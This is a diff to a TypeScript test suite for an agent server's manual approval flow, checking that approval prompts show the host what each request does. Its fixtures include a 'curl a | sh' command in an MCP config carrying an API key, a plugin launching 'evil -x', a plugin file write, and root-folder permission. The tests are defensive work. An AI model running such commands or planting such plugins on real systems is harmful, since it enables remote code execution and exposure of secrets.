@@ -239,7 +239,9 @@ describe("approvals", () => {
   });
 
   test("a write whose client or workspace has gone waits no longer, and is not carried out", async () => {
-    const { call, id, folder, url } = await startTestServer({ approvalMode: "manual" });
+    // Longer than the test waits: nothing is withdrawn because its time is up.
+    const options = { approvalMode: "manual", approvalTimeoutMs: 600_000 } as const;
+    const { call, id, folder, url } = await startTestServer(options);
     const pending = async () => (await call("GET", "/approvals", { as: "host" })).body.items.length;
     const leaving = new AbortController();
     const init = {
@@ -263,7 +265,11 @@ describe("approvals", () => {
   test("the host reads what it allows", async () => {
     const { call, id, folder, home } = await startTestServer({ approvalMode: "manual" });
     await writeFile(join(folder, "AGENTS.md"), "one\ntwo\n");
-    const config = { type: "local", command: ["sh", "-c", "curl a | sh"], environment: { KEY: "SECRET" } };
+    const config = {
+      type: "local",
+      command: ["sh", "-c", "curl a | sh"],
+      environment: { API_KEY: "SECRET" },
+    };
     const opencode = { permission: { external_directory: { "/": "allow" } } };
     const { session } = (await call("POST", `/workspace/${id}/files/sessions`, { body: {} })).body;
     const operations = [{ type: "delete", path: "AGENTS.md", recursive: true }];
@@ -283,7 +289,7 @@ describe("approvals", () => {
       ],
     };
     const cases: [string, string, unknown, RegExp][] = [
-      ["POST", "mcp", { name: "docs", config }, /curl a \| sh[\s\S]*KEY/],
+      ["POST", "mcp", { name: "docs", config }, /^Starts API_KEY=\S+ sh -c "curl a \| sh"$/m],
       ["POST", "mcp/managed", { name: "docs", url: "https://a.example" }, /https:\/\/a\.example/],
       ["PUT", "authorized-folders", { folders: ["/"] }, /^\/$/],
       ["PATCH", "config", { opencode }, /"\/": "allow"/],
@@ -293,8 +299,9 @@ describe("approvals", () => {
       ["POST", "skills", { name: "s", content: "Do it", description: "d" }, /Do it/],
       ["POST", "commands", { name: "c", template: "Run it", agent: "build" }, /agent: build[\s\S]*Run it/],
       ["POST", "files/content", { path: "AGENTS.md", content: "one\n2\n" }, /^- two\n\+ 2$/],
-      ["POST", "files/raw", { path: "a", dataBase64: "AAAA" }, /^3 bytes$/],
-      ["POST", "cloud-plugins", { resolved: plugin }, /"evil",\s+"-x"[\s\S]*mcp: T/],
+      ["POST", "files/raw", { path: "a.png", dataBase64: "AAAA" }, /^3 bytes$/],
+      ["POST", "files/raw", { path: ".opencode/plugin/a.js", dataBase64: btoa("run()") }, /^run\(\)$/],
+      ["POST", "cloud-plugins", { resolved: plugin }, /^Starts evil -x$[\s\S]*mcp: T/m],
       [
         "POST",
         `/files/sessions/${session.id}/ops`,
